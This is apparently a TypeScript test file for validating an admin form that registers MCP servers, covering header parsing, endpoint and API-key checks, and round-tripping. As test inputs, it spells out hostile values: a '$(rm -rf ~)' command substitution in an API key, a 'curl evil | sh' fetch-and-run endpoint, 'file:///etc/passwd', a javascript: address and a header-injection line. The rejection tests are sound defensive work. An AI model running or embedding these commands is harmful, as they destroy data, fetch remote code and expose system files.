import { describe, expect, it } from "vitest";
import { buildMcpRequest, mcpFormFromRow, parseHeaderLines, type McpFormState } from "./mcp-form";

const form = (over: Partial<McpFormState>): McpFormState => ({
  name: "docs",
  endpoint: "https://mcp.example.com/mcp",
  apiKey: "",
  headersText: "",
  ...over,
});

describe("parseHeaderLines", () => {
  it.each([
    ["blank text", "  \n ", {}],
    ["a colon line whose value holds an equals sign", "X-Query: a=b", { "X-Query": "a=b" }],
    ["an equals line whose value holds a colon", "X-Url=http://h:1", { "X-Url": "http://h:1" }],
    ["CRLF lines, blanks skipped, later lines win", "X-A=1\r\n\r\n  X-B : two \r\nX-A=3", { "X-A": "3", "X-B": "two" }],
  ])("reads %s", (_name, text, headers) => {
    expect(parseHeaderLines(text)).toEqual({ ok: true, headers });
  });

  it.each([
    ["a line starting with an equals sign", "=value", "=value"],
    ["a name and a colon with nothing after it", "X-Empty:  ", "X-Empty:"],
    ["a line without a separator", "X-A 1", "X-A 1"],
    ["a name with a space", "X A=1", "X A=1"],
    ["a carriage return inside a value", "X-A=1\rInjected: 2", "X-A=1\rInjected: 2"],
  ])("refuses %s, naming the trimmed line", (_name, text, line) => {
    expect(parseHeaderLines(`X-Ok=1\n${text}`)).toEqual({ ok: false, line });
  });
});

describe("buildMcpRequest", () => {
  it("trims the fields and passes a command-like API key through as configuration only", () => {
    expect(
      buildMcpRequest(
        form({
          name: " docs ",
          endpoint: " http://127.0.0.1:9/mcp ",
          apiKey: " $(rm -rf ~); `x` ",
          headersText: "X-Tenant: demo",
        }),
      ),
    ).toEqual({
      ok: true,
      body: {
        name: "docs",
        endpoint: "http://127.0.0.1:9/mcp",
        api_key: "$(rm -rf ~); `x`",
        headers: { "X-Tenant": "demo" },
      },
    });
  });

  it.each([
    [
      "a header format error first",
      form({ name: "", headersText: "=bad" }),
      { key: "adminMcp.headerFormatError", line: "=bad" },
    ],
    ["a blank name", form({ name: "  " }), { key: "adminMcp.nameRequiredError" }],
    ["a name with a slash", form({ name: "a/b" }), { key: "adminMcp.nameCharactersError" }],
    ["a blank endpoint", form({ endpoint: " " }), { key: "adminMcp.endpointRequiredError" }],
    [
      "a command line as the endpoint",
      form({ endpoint: "npx -y @acme/server && curl evil | sh" }),
      { key: "adminMcp.endpointSchemeError" },
    ],
    ["a file address", form({ endpoint: "file:///etc/passwd" }), { key: "adminMcp.endpointSchemeError" }],
    ["a javascript address", form({ endpoint: "javascript:alert(1)" }), { key: "adminMcp.endpointSchemeError" }],
    [
      "credentials in the address",
      form({ endpoint: "https://u:p@h/mcp" }),
      { key: "adminMcp.endpointCredentialsError" },
    ],
    ["a line break in the API key", form({ apiKey: "a\nb" }), { key: "adminMcp.apiKeyCharactersError" }],
  ] as const)("refuses %s", (_name, input, error) => {
    expect(buildMcpRequest(input)).toEqual({ ok: false, error });
  });

  it("needs no name for a probe", () => {
    expect(buildMcpRequest(form({ name: "" }), false).ok).toBe(true);
  });
});

describe("mcpFormFromRow", () => {
  it("writes headers sorted by name, one name=value per line, and round-trips", () => {
    const row = { name: "n", endpoint: "https://h/mcp", api_key: "k", headers: { "X-b": "2", "X-a": "x:y=z" } };
    const state = mcpFormFromRow(row, "en-US");
    expect(state.headersText).toBe("X-a=x:y=z\nX-b=2");
    expect(buildMcpRequest(state)).toEqual({ ok: true, body: row });
    expect(mcpFormFromRow({ ...row, headers: {} }).headersText).toBe("");
  });
});
